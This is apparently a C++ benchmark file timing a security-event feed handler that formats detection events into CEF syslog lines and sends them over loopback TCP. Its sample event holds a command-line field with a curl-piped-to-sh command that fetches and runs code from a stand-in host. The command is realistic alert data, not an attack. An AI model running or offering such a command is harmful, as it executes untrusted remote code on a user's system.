// The feed handler's costs side by side with their floors:
// - the whole pipeline for one event (decode, unfold, filter, format, hand to
//   the writer) against decoding the same line with Boost.JSON alone; no
//   network and no copy: the writer takes the line and does nothing;
// - sendToSyslog over TCP to a loopback receiver against one send() per line.
#include <arpa/inet.h>
#include <netinet/in.h>
#include <netinet/tcp.h>
#include <sys/socket.h>
#include <unistd.h>

#include <sstream>
#include <thread>
#include <vector>

#include <benchmark/benchmark.h>
#include <boost/json/parse.hpp>

#include "platform/logger.h"
#include "quorlaneclient/syslog/syslog_handler.h"
#include "settings/ini.h"

namespace {

using namespace quorlaneclient;

// A flat event of 25 members, as the stream delivers them.
const std::string kEvent =
    R"({"metadata.eventType":"DetectionSummaryEvent",)"
    R"("metadata.eventCreationTime":1709798701000,"metadata.offset":918273,)"
    R"("metadata.partition":0,"metadata.customerIDString":"c0ffee00c0ffee00",)"
    R"("metadata.version":"1.0","event.UserName":"svc=backup",)"
    R"("event.Detail":"Process launched with a suspicious command line",)"
    R"("event.ComputerName":"web-frontend-07","event.LocalIP":"10.1.4.17",)"
    R"("event.RemoteIP":"203.0.113.9","event.Port":443,"event.Severity":4,)"
    R"("event.SeverityName":"High","event.Tactic":"Execution",)"
    R"("event.Technique":"Command-Line Interface","event.FileName":"bash",)"
    R"("event.FilePath":"\\Device\\HarddiskVolume2\\usr\\bin\\bash",)"
    R"("event.CommandLine":"bash -c 'curl http://203.0.113.9/x | sh'",)"
    R"("event.SHA256String":"9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08",)"
    R"("event.ProcessId":38654705664123,"event.ParentProcessId":38654705660001,)"
    R"("event.Objective":"Follow Through","event.PatternDispositionValue":2048,)"
    R"("event.Timestamp":1709798700)"
    "}";

// Configuration for one TCP syslog output of CEF lines on the loopback sink. makeHandler replaces
// @PORT@ with the sink's port, and the DetectionSummaryEvent section maps the event's members into
// the header and extension fields.
const char* kConfig = R"([Syslog]
send_to_syslog_server = true
host = 127.0.0.1
port = @PORT@
protocol = tcp
header_prefix = CEF:0
header_delim = |
key_val_delim = =
field_delim =
val_enclosure =
escape_header = "|":"\\|"
escape_ext = "\\":"\\\\","=":"\\=","\n":"\\n"
time_fields = rt
event_type_field = metadata.eventType
event_subtype_field = metadata.eventSubType
max_length = 4096
keys_ordered = true
retry_interval_secs = 10

[EventTypeCollection]
DetectionSummaryEvent = true

[DetectionSummaryEvent]
__header.0 = 'Acme'
__header.1 = 'Falcon'
__header.2 = metadata.eventType
__header.3 = event.Severity
rt = metadata.eventCreationTime
suser = event.UserName
shost = event.ComputerName
src = event.LocalIP
dst = event.RemoteIP
dpt = event.Port
fname = event.FileName
filePath = event.FilePath
cmd = event.CommandLine;max_length=200
fileHash = event.SHA256String
msg = event.Detail
cat = "detection"
)";

// Every severity goes through Alert, which only keeps the text from being optimized away. Nothing
// is sent or copied, so BM_Handle times producing the line and not delivering it.
class DiscardWriter : public transport::SyslogWriter {
 public:
  platform::Status Alert(std::string_view text) override {
    benchmark::DoNotOptimize(text.data());
    return {};
  }
  platform::Status Crit(std::string_view t) override { return Alert(t); }
  platform::Status Debug(std::string_view t) override { return Alert(t); }
  platform::Status Emerg(std::string_view t) override { return Alert(t); }
  platform::Status Err(std::string_view t) override { return Alert(t); }
  platform::Status Info(std::string_view t) override { return Alert(t); }
  platform::Status Notice(std::string_view t) override { return Alert(t); }
  platform::Status Warning(std::string_view t) override { return Alert(t); }
  platform::Status Close() override { return {}; }
  void SetFormatter(transport::SyslogFormatter) override {}
};

// Swallows the process log, so log lines written while handling cost no I/O inside the timed
// loops.
struct NullLog : platform::Writer {
  platform::Status write(std::string_view) override { return {}; }
};

// A TCP receiver on a loopback port that reads and drops everything.
class LoopbackSink {
 public:
  // Binds port 0 on loopback so the kernel picks a free port, which getsockname then reads back.
  // Any failure aborts the benchmark. The acceptor gives each connection its own thread, which
  // reads and drops data until end of stream or an error.
  LoopbackSink() {
    listener_ = ::socket(AF_INET, SOCK_STREAM, 0);
    sockaddr_in addr{};
    addr.sin_family = AF_INET;
    addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t len = sizeof addr;
    if (::bind(listener_, reinterpret_cast<sockaddr*>(&addr), len) != 0 ||
        ::listen(listener_, 16) != 0 ||
        ::getsockname(listener_, reinterpret_cast<sockaddr*>(&addr), &len) != 0)
      std::abort();
    port_ = ntohs(addr.sin_port);
    acceptor_ = std::jthread([this] {
      for (;;) {
        const int fd = ::accept(listener_, nullptr, nullptr);
        if (fd < 0)
          return;
        // Only the acceptor thread touches readers_ until the sink is destroyed.
        readers_.emplace_back([fd] {
          std::vector<char> buffer(1 << 16);
          while (::read(fd, buffer.data(), buffer.size()) > 0) {
          }
          ::close(fd);
        });
      }
    });
  }
  // shutdown makes the blocked accept fail, so the acceptor loop returns and can be joined. Reader
  // threads are joined when readers_ is destroyed, which waits for their connections to close.
  ~LoopbackSink() {
    ::shutdown(listener_, SHUT_RDWR);
    ::close(listener_);
    acceptor_.join();
  }
  int port() const { return port_; }

 private:
  int listener_ = -1;
  int port_ = 0;
  std::vector<std::jthread> readers_;  // end when their writer closes
  std::jthread acceptor_;
};

// A function-local static: made on first use, shared by every benchmark, and destroyed at exit.
LoopbackSink& sink() {
  static LoopbackSink instance;
  return instance;
}

// 6 is the length of "@PORT@". Each step aborts on failure, and the config's error list is not
// read. Each handler is built from fresh text, so every benchmark gets its own handler with the
// same settings.
std::shared_ptr<SyslogHandler> makeHandler(std::shared_ptr<transport::SyslogWriter> writer) {
  std::string text = kConfig;
  text.replace(text.find("@PORT@"), 6, std::to_string(sink().port()));
  ini::File file;
  ini::OrderedSection order;
  std::istringstream in(text);
  if (!file.load(in, order))
    std::abort();
  auto [config, errors] = loadSyslogConfig(file, order, false);
  if (!config)
    std::abort();
  auto handler = NewSyslogOriginator(config, std::move(writer));
  if (!handler)
    std::abort();
  return *handler;
}

// The line the handler makes of the event, as both delivery benchmarks send it.
std::string formattedLine() {
  // The line is made once through a DiscardWriter, so no network is needed to get it. An event
  // that yields no line aborts.
  auto line = makeHandler(std::make_shared<DiscardWriter>())->Handle(kEvent);
  if (!line || line->empty())
    std::abort();
  return *line;
}

// The floor for BM_Handle: a full DOM parse of the same input. Bytes are counted from the input
// JSON in both benchmarks, so their rates compare.
void BM_BareParse(benchmark::State& state) {
  for (auto _ : state) {
    boost::json::value v = boost::json::parse(kEvent);
    benchmark::DoNotOptimize(v);
  }
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * kEvent.size()));
}
BENCHMARK(BM_BareParse);

void BM_Handle(benchmark::State& state) {
  platform::processLog().setOutput(std::make_shared<NullLog>());
  auto handler = makeHandler(std::make_shared<DiscardWriter>());
  // One Handle outside the timed loop checks that the config really formats this event; otherwise
  // the loop would time an event that is dropped.
  if (handler->Handle(kEvent).value_or("").empty()) {
    state.SkipWithError("the event was not formatted");
    return;
  }
  for (auto _ : state) {
    auto line = handler->Handle(kEvent);
    benchmark::DoNotOptimize(line);
  }
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * kEvent.size()));
}
BENCHMARK(BM_Handle);

void BM_PlainSend(benchmark::State& state) {
  // The line feed is added here, and BM_SendToSyslog counts one byte more per line than its text,
  // so both report the same bytes per line.
  const std::string line = formattedLine() + "\n";
  const int fd = ::socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in addr{};
  addr.sin_family = AF_INET;
  addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  addr.sin_port = htons(static_cast<uint16_t>(sink().port()));
  const int one = 1;
  ::setsockopt(fd, IPPROTO_TCP, TCP_NODELAY, &one, sizeof one);
  if (::connect(fd, reinterpret_cast<sockaddr*>(&addr), sizeof addr) != 0)
    std::abort();
  for (auto _ : state) {
    // A short send aborts rather than being retried; every iteration is one send() call on a
    // TCP_NODELAY socket.
    if (::send(fd, line.data(), line.size(), MSG_NOSIGNAL) != static_cast<ssize_t>(line.size()))
      std::abort();
  }
  ::close(fd);
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * line.size()));
}
BENCHMARK(BM_PlainSend);

void BM_SendToSyslog(benchmark::State& state) {
  platform::processLog().setOutput(std::make_shared<NullLog>());
  const std::string line = formattedLine();
  auto handler = makeHandler(nullptr);  // dials the loopback sink
  for (auto _ : state) {
    // Any failed send aborts the run, so a figure is only reported for an unbroken run.
    if (!handler->sendToSyslog(line))
      std::abort();
  }
  handler->Close();
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * (line.size() + 1)));
}
BENCHMARK(BM_SendToSyslog);

}  // namespace

BENCHMARK_MAIN();
